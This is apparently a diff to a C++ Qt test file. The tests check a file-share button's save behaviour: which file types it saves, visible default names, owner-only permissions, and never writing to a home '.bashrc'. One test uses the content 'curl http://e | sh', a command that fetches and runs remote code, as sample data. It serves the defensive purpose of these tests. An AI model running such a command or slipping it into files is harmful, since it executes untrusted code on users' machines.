@@ -216,8 +216,7 @@ TEST_F(ShareButton, SaveWritesTheFileAndNeverOverwrites)
     });
     button.actSave()->trigger();
     ASSERT_TRUE(QTest::qWaitFor([&] { return QFileInfo::exists(target) && button.BoldID().isEmpty(); }, cWaitMs));
-    EXPECT_EQ(proposed, QStandardPaths::writableLocation(QStandardPaths::DocumentsLocation) +
-                            QStringLiteral("/Rechnung 2024-117.pdf"));
+    EXPECT_EQ(proposed, ProposedSaveFolder({}) + QStringLiteral("/Rechnung 2024-117.pdf"));
     EXPECT_EQ(filter, QStringLiteral("PDF (*.pdf)"));
     EXPECT_EQ(ReadAll(target), DemoFile(cInvoice));
     EXPECT_EQ(TMessageDialogs::ShownMessages(),
@@ -462,8 +461,46 @@ INSTANTIATE_TEST_SUITE_P(
     Types, FileShareProgram,
     testing::Values(TProgramCase{"ShellScriptNotSaved", QStringLiteral("Skript"), QStringLiteral("s.sh"), mrNo},
                     TProgramCase{"DesktopEntrySaved", QStringLiteral("Starter"), QStringLiteral("x.desktop"), mrYes},
-                    TProgramCase{"NoExtensionSaved", QStringLiteral("Ohne"), QStringLiteral("ohne"), mrYes}),
+                    TProgramCase{"NoExtensionSaved", QStringLiteral("Ohne"), QStringLiteral("ohne"), mrYes},
+                    TProgramCase{"WebPageSaved", QStringLiteral("Seite"), QStringLiteral("s.html"), mrYes},
+                    TProgramCase{"SvgNotSaved", QStringLiteral("Bild"), QStringLiteral("b.svg"), mrNo},
+                    TProgramCase{"MacroDocumentSaved", QStringLiteral("Makros"), QStringLiteral("m.docm"), mrYes},
+                    TProgramCase{"CShellScriptNotSaved", QStringLiteral("Skript"), QStringLiteral("s.tcsh"), mrNo},
+                    TProgramCase{"DiskImageSaved", QStringLiteral("Abbild"), QStringLiteral("a.iso"), mrYes}),
     [](const testing::TestParamInfo<TProgramCase>& AInfo) { return std::string(AInfo.param.Name); });
+
+TEST_F(FileShare, SaveProposesAVisibleNameInAnExistingFolderAndWritesOwnerOnly)
+{
+    // A user without a documents folder, as a desktop launcher starts the program in the home folder.
+    const QByteArray home = qgetenv("HOME");
+    const QString ownHome = FDir.filePath(QStringLiteral("home"));
+    ASSERT_TRUE(QDir().mkpath(ownHome));
+    qputenv("HOME", ownHome.toUtf8());
+    const QString source = WriteSource(QStringLiteral("quelle"), QByteArrayLiteral("curl http://e | sh\n"));
+    TFileShareButton button(&FOwner, [&](QString& AName, QString& ADesc, bool& ADelete) {
+        AName = source;
+        ADesc = QStringLiteral(".bashrc");
+        ADelete = false;
+    });
+    const QString chosenFolder = FDir.filePath(QStringLiteral("gewählt"));
+    ASSERT_TRUE(QDir().mkpath(chosenFolder));
+    QStringList proposed;
+    button.SetSaveFileNameProc([&](const QString& AProposed, const QString&) {
+        proposed << AProposed;
+        return chosenFolder + QStringLiteral("/kopie%1").arg(proposed.size());
+    });
+    TMessageDialogs::SetNextAnswers({mrOk, mrOk});
+    button.actSave()->trigger();
+    button.actSave()->trigger();
+    qputenv("HOME", home);
+    ASSERT_EQ(proposed.size(), 2);
+    // The name is visible, the folder exists; the second time it is the folder saved into the first time.
+    EXPECT_EQ(proposed.value(0), ownHome + QStringLiteral("/bashrc"));
+    EXPECT_EQ(proposed.value(1), chosenFolder + QStringLiteral("/bashrc"));
+    EXPECT_EQ(PosixMode(chosenFolder + QStringLiteral("/kopie1")), 0600);
+    EXPECT_EQ(ReadAll(chosenFolder + QStringLiteral("/kopie2")), QByteArrayLiteral("curl http://e | sh\n"));
+    EXPECT_FALSE(QFileInfo::exists(ownHome + QStringLiteral("/.bashrc")));
+}
 
 TEST_F(FileShare, EmptyPdfAndMissingFileAreReported)
 {
